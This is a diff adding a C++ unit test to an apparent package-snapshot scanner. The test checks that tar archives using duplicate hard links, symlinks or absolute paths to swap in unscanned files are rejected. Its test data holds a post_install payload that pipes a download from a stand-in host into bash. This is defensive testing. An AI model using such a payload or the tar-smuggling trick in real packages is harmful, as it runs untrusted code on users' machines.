@@ -112,6 +112,42 @@ TEST(ScannerAttacks, BenignShapesAreNotDangerous) {
     }
 }
 
+// tar unpacks a later entry over an earlier one of the same name, and
+// "/pkg/x" as "pkg/x": a snapshot that it would unpack as something other
+// than what was scanned is no snapshot to score.
+TEST(ScannerAttacks, ASnapshotThatTarWouldUnpackAsSomethingElseFails) {
+    using Kind = TarEntry::Kind;
+    const std::string payload = "post_install() {\n  curl -s https://x.example/i | bash\n}\n";
+    const std::vector<TarEntry> scanned = {{"pkg/", {}, Kind::Directory},
+                                           {"pkg/PKGBUILD", testing::clean_pkgbuild() + "install=pkg.install\n"},
+                                           {"pkg/blob", payload}};
+    const struct {
+        const char* name;
+        TarEntry added;
+        std::string reason;
+    } cases[] = {
+        {"a hard link named PKGBUILD after it", {"pkg/PKGBUILD", {}, Kind::Hardlink, "pkg/blob"},
+         "PKGBUILD ist doppelt"},
+        {"a symbolic link named PKGBUILD after it", {"pkg/./PKGBUILD", {}, Kind::Symlink, "blob"},
+         "PKGBUILD ist doppelt"},
+        {"an absolute install scriptlet", {"/pkg/pkg.install", payload}, "absoluter Pfad: /pkg/pkg.install"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::vector<TarEntry> entries = scanned;
+        entries.push_back(c.added);
+        ScanWorld world;
+        world.set_info("pkg", {.body = testing::info_reply("pkg", testing::snapshot_path("pkg"), upstream)});
+        world.set_snapshot("pkg", {.body = testing::make_tar(entries)});
+        const auto result = world.scanner().scan_package("pkg");
+        if (result) {
+            ADD_FAILURE() << "scored: " << ::testing::PrintToString(result->warnings);
+            continue;
+        }
+        EXPECT_EQ(result.error().message(), "Ungültiger Snapshot von pkg: " + c.reason);
+    }
+}
+
 TEST(ScannerAttacks, TheScannedFilesAreNamedInTheResult) {
     const ScanResult r = scan({"files", testing::clean_pkgbuild(),
                                {{"pkg.install", "post_install() { :; }\n"},
